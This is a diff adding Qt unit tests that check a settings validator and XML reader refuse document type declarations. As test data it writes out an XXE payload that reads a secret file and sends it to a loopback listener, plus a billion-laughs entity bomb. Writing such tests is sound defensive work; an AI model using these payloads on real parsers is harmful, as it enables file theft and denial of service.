@@ -1,5 +1,6 @@
 // Shared settings-file helpers: atomic writing, factory copies, XML text cleaning, schema validation.
 
+#include "loopbackhttpserver.h"
 #include "settings/atomicfilewriter.h"
 #include "settings/factorycopy.h"
 #include "settings/nofollowfile.h"
@@ -7,6 +8,7 @@
 #include "settings/xmltext.h"
 
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QTemporaryDir>
 #include <QtTest>
@@ -22,6 +24,27 @@ QByteArray readFile(const QString &path)
 }
 
 const QString schemaDir = QStringLiteral(VESK_CONFIG_SOURCE_DIR);
+const QString advancedSchema = schemaDir + QStringLiteral("/advanced-settings-schema-definition.xsd");
+
+void writeFile(const QString &path, const QByteArray &content)
+{
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write(content);
+}
+
+// Nine levels of ten references each: 10^9 copies of "lol" once expanded.
+QByteArray billionLaughs()
+{
+    QByteArray declarations = "<!ENTITY lol0 \"lol\">";
+    for (int level = 1; level <= 9; ++level) {
+        QByteArray value;
+        for (int i = 0; i < 10; ++i)
+            value += "&lol" + QByteArray::number(level - 1) + ';';
+        declarations += "<!ENTITY lol" + QByteArray::number(level) + " \"" + value + "\">";
+    }
+    return "<!DOCTYPE AdvancedSetting [" + declarations + "]><AdvancedSetting ApplicationPath=\"&lol9;\"/>";
+}
 
 } // namespace
 
@@ -138,6 +161,65 @@ private Q_SLOTS:
         QFETCH(bool, valid);
         const schemavalidator::Result result = schemavalidator::validate(content, schemaDir + QLatin1Char('/') + schema);
         QCOMPARE(result == schemavalidator::Result::Valid, valid);
+    }
+
+    // A settings file that makes its reader fetch a root-only file and send it to a
+    // listener: the DTD is never fetched, nothing reaches the listener, and the file
+    // is invalid to the validator and to the DOM reader alike.
+    void documentTypeDeclarationsAreRefused_data()
+    {
+        QTest::addColumn<QByteArray>("content");  // DIR and PORT stand for the test's folder and listener
+        QTest::newRow("external DTD sending a file")
+            << QByteArray("<!DOCTYPE AdvancedSetting SYSTEM \"file://DIR/send.dtd\"><AdvancedSetting AlwaysShow=\"1\"/>");
+        QTest::newRow("parameter entity from the listener")
+            << QByteArray("<!DOCTYPE AdvancedSetting [<!ENTITY % fetch SYSTEM \"http://127.0.0.1:PORT/fetch\"> %fetch;]>"
+                          "<AdvancedSetting AlwaysShow=\"1\"/>");
+        QTest::newRow("internal subset only")
+            << QByteArray("<!DOCTYPE AdvancedSetting [<!ENTITY path \"/opt\">]><AdvancedSetting ApplicationPath=\"&path;\"/>");
+        QTest::newRow("bare declaration") << QByteArray("<!DOCTYPE AdvancedSetting><AdvancedSetting AlwaysShow=\"1\"/>");
+        QTest::newRow("billion laughs") << billionLaughs();
+    }
+
+    void documentTypeDeclarationsAreRefused()
+    {
+        QFETCH(QByteArray, content);
+        QTemporaryDir dir;
+        LoopbackHttpServer listener;
+        QVERIFY(listener.isListening());
+        const QByteArray port = QByteArray::number(listener.port());
+        writeFile(dir.filePath(QStringLiteral("secret")), "root-only");
+        writeFile(dir.filePath(QStringLiteral("send.dtd")),
+                  "<!ENTITY % secret SYSTEM \"file://" + QFile::encodeName(dir.path()) + "/secret\">"
+                  "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:" + port + "/?%secret;'>\">"
+                  "%wrap; %send;");
+        content.replace("DIR", QFile::encodeName(dir.path())).replace("PORT", port);
+
+        QElapsedTimer clock;
+        clock.start();
+        QCOMPARE(schemavalidator::validate(content, advancedSchema), schemavalidator::Result::Invalid);
+        QVERIFY(!xmltext::parseDocument(content));
+        QVERIFY2(clock.elapsed() < 5000, "refused at once, nothing expanded");
+        // A request would have come at once; give a loaded machine time to deliver it.
+        QTest::qWait(300);
+        QCOMPARE(listener.requests(), QStringList());
+
+        // The same root without the declaration is fine, also checked again and again.
+        for (int i = 0; i < 3; ++i)
+            QCOMPARE(schemavalidator::validate("<AdvancedSetting AlwaysShow=\"1\"/>", advancedSchema),
+                     schemavalidator::Result::Valid);
+        QVERIFY(xmltext::parseDocument("<AdvancedSetting AlwaysShow=\"1\"/>"));
+    }
+
+    void schemaLocationNamedByTheDocumentIsNotFetched()
+    {
+        LoopbackHttpServer listener;
+        QVERIFY(listener.isListening());
+        const QByteArray content = "<AdvancedSetting xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\" "
+                                   "xsi:noNamespaceSchemaLocation=\"http://127.0.0.1:"
+                                   + QByteArray::number(listener.port()) + "/other.xsd\" AlwaysShow=\"1\"/>";
+        schemavalidator::validate(content, advancedSchema);
+        QTest::qWait(300);
+        QCOMPARE(listener.requests(), QStringList());
     }
 
     void factoryCopyRestoreReportsWhetherAnythingChanged()
